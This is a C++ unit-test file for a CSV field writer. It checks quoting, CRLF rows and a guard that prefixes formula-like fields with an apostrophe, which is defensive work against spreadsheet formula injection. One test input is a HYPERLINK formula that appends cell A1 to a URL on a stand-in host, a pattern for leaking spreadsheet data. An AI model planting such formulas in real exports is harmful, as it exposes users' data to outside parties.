#include "views/csv.h"

#include <gtest/gtest.h>

namespace km::views {
namespace {

TEST(CsvField, QuotesOnlyWhatWouldBreakARow) {
  struct Case {
    std::string key;
    std::string written;
  };
  const Case cases[] = {
      {"plain", "plain"},
      {"", ""},
      {"  spaced  ", "  spaced  "},
      {"未分類", "未分類"},
      {"a,b", "\"a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"line\nbreak", "\"line\nbreak\""},
      // A carriage return alone splits the row in spreadsheets as a line feed does.
      {"carriage\rreturn", "\"carriage\rreturn\""},
      {"\r", "\"'\r\""},  // a leading CR also gets the formula guard
      {"\"", "\"\"\"\""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.key);
    EXPECT_EQ(csv_field(c.key), c.written);
  }
}

TEST(CsvField, TextThatASpreadsheetWouldRunGetsAnApostrophe) {
  struct Case {
    std::string key;
    std::string written;
  };
  const Case cases[] = {
      {"=1+1", "'=1+1"},
      {"+49 30 1234", "'+49 30 1234"},
      {"-rf", "'-rf"},
      {"-5", "'-5"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\tindented", "'\tindented"},
      // Guarded first, then quoted: the apostrophe sits inside the quotes.
      {"=HYPERLINK(\"http://example.invalid/?q=\"&A1,\"open\")",
       "\"'=HYPERLINK(\"\"http://example.invalid/?q=\"\"&A1,\"\"open\"\")\""},
      {"\rx", "\"'\rx\""},
      // Only the first character counts.
      {"a=b", "a=b"},
      {" =1", " =1"},
      {"e-mail", "e-mail"},
      {"'quoted", "'quoted"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.key);
    EXPECT_EQ(csv_field(c.key), c.written);
  }
}

TEST(CsvField, TitleWithCommaAndQuotesGrowsByFour) {
  const std::string title = "Re: \"ab\", b cd";  // 14 characters, two of them double quotes.
  ASSERT_EQ(title.size(), 14u);
  const std::string written = csv_field(title);
  EXPECT_EQ(written.size(), 18u);
  EXPECT_EQ(written, "\"Re: \"\"ab\"\", b cd\"");
}

TEST(CsvRow, SectionKeySecondsAndCrLf) {
  std::string out;
  append_csv_row(out, "app", "editor", 3600);
  append_csv_row(out, "title", "", -5);
  append_csv_row(out, "domain", "a,b", 0);
  EXPECT_EQ(out, "app,editor,3600\r\ntitle,,-5\r\ndomain,\"a,b\",0\r\n");
}

}  // namespace
}  // namespace km::views
